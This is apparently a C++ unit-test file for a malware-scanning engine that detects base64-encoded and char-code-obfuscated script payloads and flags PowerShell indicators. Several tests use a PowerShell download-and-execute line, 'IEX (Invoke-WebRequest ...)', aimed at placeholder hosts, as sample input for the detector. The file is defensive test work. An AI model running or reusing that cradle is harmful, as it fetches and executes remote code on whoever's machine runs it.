#include "internal/engine/script_payloads.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <algorithm>
#include <cctype>
#include <random>

#include "internal/base/encoding.h"

namespace engine {
namespace {

using ::testing::ElementsAre;
using ::testing::IsEmpty;

std::vector<std::string> runs(std::string_view text) {
  std::vector<std::string> out;
  scanBase64(text, [&](std::string_view run) {
    out.emplace_back(run);
    return true;
  });
  return out;
}

std::string randomBytes(size_t n, unsigned seed) {
  std::mt19937 random(seed);
  std::string out;
  for (size_t i = 0; i < n; ++i) out += static_cast<char>(random() % 256);
  return out;
}

std::vector<std::string> texts(const Fact& list) {
  std::vector<std::string> out;
  for (const Fact& f : list.asList()) out.push_back(f.asString());
  return out;
}

TEST(ScriptPayloads, Base64Runs) {
  const std::string letters40(40, 'a');
  struct {
    std::string text;
    std::vector<std::string> runs;
  } cases[] = {
      {std::string(38, 'a') + "1", {}},  // 39 characters
      {"x " + letters40 + " x", {}},     // letters alone
      {letters40.substr(1) + "1", {letters40.substr(1) + "1"}},
      {std::string(40, 'a') + "1", {}},  // 41, no "="
      {std::string(41, 'a') + "1==", {std::string(41, 'a') + "1=="}},
      {std::string(39, 'a') + "1===", {std::string(39, 'a') + "1=="}},  // at most two "="
      {std::string(41, 'a') + "1=", {std::string(41, 'a') + "1="}},     // ends in "=": any length
      {"é" + std::string(39, '+') + "/ " + std::string(40, '/'), {std::string(39, '+') + "/", std::string(40, '/')}},
      // Runs that end the text at the end of one of the scan's 64-byte steps.
      {std::string(24, ' ') + std::string(39, 'a') + "1", {std::string(39, 'a') + "1"}},
      {std::string(88, '-') + std::string(39, 'a') + "1", {std::string(39, 'a') + "1"}},
      {std::string(127, 'a') + "1", {std::string(127, 'a') + "1"}},
  };
  for (const auto& c : cases) EXPECT_EQ(runs(c.text), c.runs) << c.text;
}

// The runs by their definition, looked for at every byte: the maximal
// stretches of base64 characters of 40 or more, with up to two "=" after.
std::vector<std::string> base64RunsByteByByte(std::string_view text) {
  auto inRun = [](char c) { return std::isalnum(static_cast<unsigned char>(c)) || c == '+' || c == '/'; };
  std::vector<std::string> out;
  for (size_t i = 0; i < text.size();) {
    size_t j = i;
    while (j < text.size() && inRun(text[j])) ++j;
    if (j - i < 40) {
      i = std::max(j, i + 1);
      continue;
    }
    for (int pad = 0; pad < 2 && j < text.size() && text[j] == '='; ++pad) ++j;
    const std::string run(text.substr(i, j - i));
    i = j;
    const bool lettersOnly = std::all_of(run.begin(), run.end(), [](char c) { return std::isalpha(static_cast<unsigned char>(c)); });
    if ((run.size() % 4 == 0 || run.back() == '=') && !lettersOnly) out.push_back(run);
  }
  return out;
}

// Words of every length around the 40 a run needs, and longer than the
// scan's 64-byte steps, next to each other or apart, the text ending inside
// one or not; gaps of bytes just outside the run characters' ranges.
TEST(ScriptPayloads, Base64RunsAsFoundAtEveryByte) {
  std::mt19937 random(57);
  const std::string gaps[] = {" ", "\n", "=", "==", "é", "-", "", "@", "[", "`", "{", ":", ".", ",", "*", "\xC1", "\xDA"};
  const std::string chars = "aZ09+/";
  for (int round = 0; round < 600; ++round) {
    std::string text;
    const size_t size = 1 + random() % 600;
    while (text.size() < size) {
      const size_t length = random() % (round % 2 ? 90 : 200);
      for (size_t k = 0; k < length; ++k) text += chars[random() % chars.size()];
      text += gaps[random() % std::size(gaps)];
    }
    ASSERT_EQ(runs(text), base64RunsByteByByte(text)) << text;
  }
}

TEST(ScriptPayloads, TenBlobsOfAtMost120Bytes) {
  std::string text;
  for (int i = 0; i < 11; ++i) text += std::string(i == 0 ? 199 : 39, 'A' + i) + std::to_string(i % 10) + "\n";
  std::vector<std::string> blobs = base64Blobs(text);
  ASSERT_EQ(blobs.size(), 10u);
  EXPECT_EQ(blobs[0], std::string(120, 'A'));
  EXPECT_EQ(blobs[9], std::string(39, 'J') + "9");
}

TEST(ScriptPayloads, Base64Decode) {
  struct {
    std::string in, out;
  } cases[] = {
      {"", ""},
      {"Zm9vYmFy", "foobar"},
      {"Zm9vYg==", "foob"},
      {"Zm8=", "fo"},
      {"Zm9v=YmFy", "foo"},      // "=" ends the decoding
      {"QQ", "A"},               // leftover bits are dropped
      {"-_-_", "\xFF\xFF\xFF"},  // characters outside the alphabet read as "/"
  };
  for (const auto& c : cases) EXPECT_EQ(base64Decode(c.in), c.out) << c.in;
  const std::string bytes = randomBytes(3000, 1);
  EXPECT_EQ(base64Decode(base::Base64Encode(bytes)), bytes);
}

TEST(ScriptPayloads, PrintableRunsBecomePayloads) {
  const std::string command = "IEX (Invoke-WebRequest 'http://203.0.113.9/Stage.ps1').Content";
  const std::string encoded = base::Base64Encode(command);
  std::vector<payload> p = decodeBase64Payloads("$x = '" + encoded + "'", 8, 65536);
  ASSERT_EQ(p.size(), 1u);
  EXPECT_EQ(p[0].kind, "base64");
  EXPECT_EQ(p[0].text, command);
  EXPECT_EQ(p[0].encodedLength, static_cast<int64_t>(encoded.size()));
  EXPECT_EQ(p[0].decodedBytes, static_cast<int64_t>(command.size()));
  EXPECT_EQ(p[0].printable, 1);
  EXPECT_THAT(p[0].urls, ElementsAre("http://203.0.113.9/Stage.ps1"));
  EXPECT_THAT(p[0].domains, ElementsAre("203.0.113.9"));

  // A blob of random bytes, and UTF-16LE text of 15 units: blobs, no payloads.
  std::string utf16;
  for (char c : std::string("Write-Host 'x';")) utf16 += {c, '\0'};
  const std::string others = base::Base64Encode(randomBytes(60, 2)) + " " + base::Base64Encode("\xFF\xFE" + utf16);
  EXPECT_EQ(base64Blobs(others).size(), 2u);
  EXPECT_THAT(decodeBase64Payloads(others, 8, 65536), IsEmpty());
  // One unit more is enough.
  EXPECT_EQ(decodeBase64Payloads(base::Base64Encode("\xFF\xFE" + utf16 + std::string(" \0", 2)), 8, 65536).size(), 1u);
}

TEST(ScriptPayloads, PayloadLimits) {
  std::string nine;
  for (int i = 0; i < 9; ++i)
    nine += base::Base64Encode("payload number " + std::to_string(i) + " of the script") + "\n";
  std::vector<payload> p = decodeBase64Payloads(nine, 8, 65536);
  ASSERT_EQ(p.size(), 8u);
  EXPECT_EQ(p[7].text, "payload number 7 of the script");
  // Longer than 2 x 30 characters, or more than 30 bytes: skipped.
  const std::string text = std::string(63, 'a') + "1 " + base::Base64Encode(std::string(31, 'x')) + " " +
                           base::Base64Encode(std::string(30, 'y'));
  p = decodeBase64Payloads(text, 8, 30);
  ASSERT_EQ(p.size(), 1u);
  EXPECT_EQ(p[0].text, std::string(30, 'y'));
  // The decoded text is kept to 16,384 units; the share is of the whole text.
  p = decodeBase64Payloads(base::Base64Encode(std::string(20000, 'z')), 8, 65536);
  ASSERT_EQ(p.size(), 1u);
  EXPECT_EQ(p[0].text.size(), 16384u);
  EXPECT_EQ(p[0].decodedBytes, 20000);
}

// One scan gives what the two separate ones give, whichever of them stops
// first: texts with more runs than either keeps, some that decode to
// payloads and some that do not, and no payloads wanted at all.
TEST(ScriptPayloads, FindBase64AgreesWithTheSeparateScans) {
  std::mt19937 random(41);
  const auto decodedTexts = [](const std::vector<payload>& payloads) {
    std::vector<std::string> out;
    for (const payload& p : payloads) out.push_back(p.text + "|" + std::to_string(p.encodedLength));
    return out;
  };
  for (int round = 0; round < 60; ++round) {
    std::string text;
    for (int k = static_cast<int>(random() % 30); k > 0; --k) {
      const unsigned kind = random() % 3;
      if (kind == 0) text += base::Base64Encode("payload " + std::to_string(k) + " of round " + std::to_string(round));
      if (kind == 1) text += base::Base64Encode(randomBytes(30 + random() % 60, static_cast<unsigned>(random())));
      if (kind == 2) text += std::string(30 + random() % 20, 'q') + "1";
      text += '\n';
    }
    for (size_t maxPayloads : {0u, 1u, 3u, 8u}) {
      const size_t maxBytes = 20 + random() % 40;
      const base64Findings both = findBase64(text, maxPayloads, maxBytes);
      EXPECT_EQ(both.blobs, base64Blobs(text)) << round;
      EXPECT_EQ(decodedTexts(both.payloads), decodedTexts(decodeBase64Payloads(text, maxPayloads, maxBytes)))
          << round << " " << maxPayloads;
    }
  }
}

TEST(ScriptPayloads, CharCodes) {
  std::string hello;
  for (char c : std::string("Hello world")) hello += "[char]0x" + base::HexEncode(std::string(1, c)) + "+";
  EXPECT_EQ(decodeCharCodes(newScan(hello)), "Hello world");
  payload p = charCodePayload(decodeCharCodes(newScan(hello)));
  EXPECT_EQ(p.kind, "charcodes");
  EXPECT_EQ(p.encodedLength, 11);
  EXPECT_EQ(p.decodedBytes, 11);
  EXPECT_EQ(p.printable, 1);

  EXPECT_EQ(decodeCharCodes(newScan("[char]0x48[char]0x65[char]0x6c[char]0x6c[char]0x6f[char]0x20[char]0x77")), "");
  // Both forms, either case, one or two digits; "\x" needs two.
  EXPECT_EQ(decodeCharCodes(newScan(R"([CHAR] 0X4A\x61\x76\x61[char]0x9\x53\x63\x72\x69)")), "Java\tScri");
  EXPECT_EQ(decodeCharCodes(newScan(R"(\x4\x61\x76\x61\x53\x63\x72\x69\x70)")), "avaScrip");
  // Mostly unprintable bytes give nothing.
  EXPECT_EQ(decodeCharCodes(newScan(R"(\x01\x02\x03\x04\x05\x06\x07\x08\x41)")), "");
  // A UTF-8 character spelt byte by byte counts as one unit.
  EXPECT_EQ(decodeCharCodes(newScan(R"(\xc3\xa9\x20\x74\x65\x78\x74\x6f\x73)")), "é textos");
  EXPECT_EQ(decodeCharCodes(newScan("plain text")), "");
}

TEST(ScriptPayloads, CharCodeBytesAreBounded) {
  std::string many;
  for (int i = 0; i < 70000; ++i) many += "\\x41";
  const std::string decoded = decodeCharCodes(newScan(many));
  EXPECT_EQ(decoded, std::string(16384, 'A'));
}

TEST(ScriptPayloads, JudgePayloads) {
  std::vector<payload> p =
      decodeBase64Payloads(base::Base64Encode("IEX (Invoke-WebRequest 'https://a.example/x').Content") + "\n" +
                               base::Base64Encode("Invoke-Expression $code; see https://b.example/y and c.example.net"),
                           8, 65536);
  ASSERT_EQ(p.size(), 2u);
  p.push_back(charCodePayload("nothing to see in this payload"));
  payloadFacts f = judgePayloads(scanCtx{}, p);
  EXPECT_THAT(f.indicatorIds, ElementsAre("ps-iex", "ps-download"));
  ASSERT_EQ(f.encodedPayloads.size(), 3u);
  EXPECT_THAT(texts(*f.encodedPayloads[0].get("indicators")), ElementsAre("ps-iex", "ps-download"));
  EXPECT_THAT(texts(*f.encodedPayloads[1].get("indicators")), ElementsAre("ps-iex"));
  EXPECT_THAT(texts(*f.encodedPayloads[2].get("indicators")), IsEmpty());
  EXPECT_EQ(f.encodedPayloads[2].get("kind")->asString(), "charcodes");
  EXPECT_EQ(f.urlCount, 2);
  EXPECT_EQ(f.domainCount, 3);

  payloadFacts none = judgePayloads(scanCtx{}, {});
  EXPECT_THAT(none.encodedPayloads, IsEmpty());
  EXPECT_THAT(none.indicatorIds, IsEmpty());
  EXPECT_EQ(none.urlCount, 0);
  EXPECT_EQ(none.domainCount, 0);

  scanCtx cancelled;
  cancelled.cancel->store(true);
  EXPECT_THROW(judgePayloads(cancelled, p), deadlineExceeded);
}

}  // namespace
}  // namespace engine
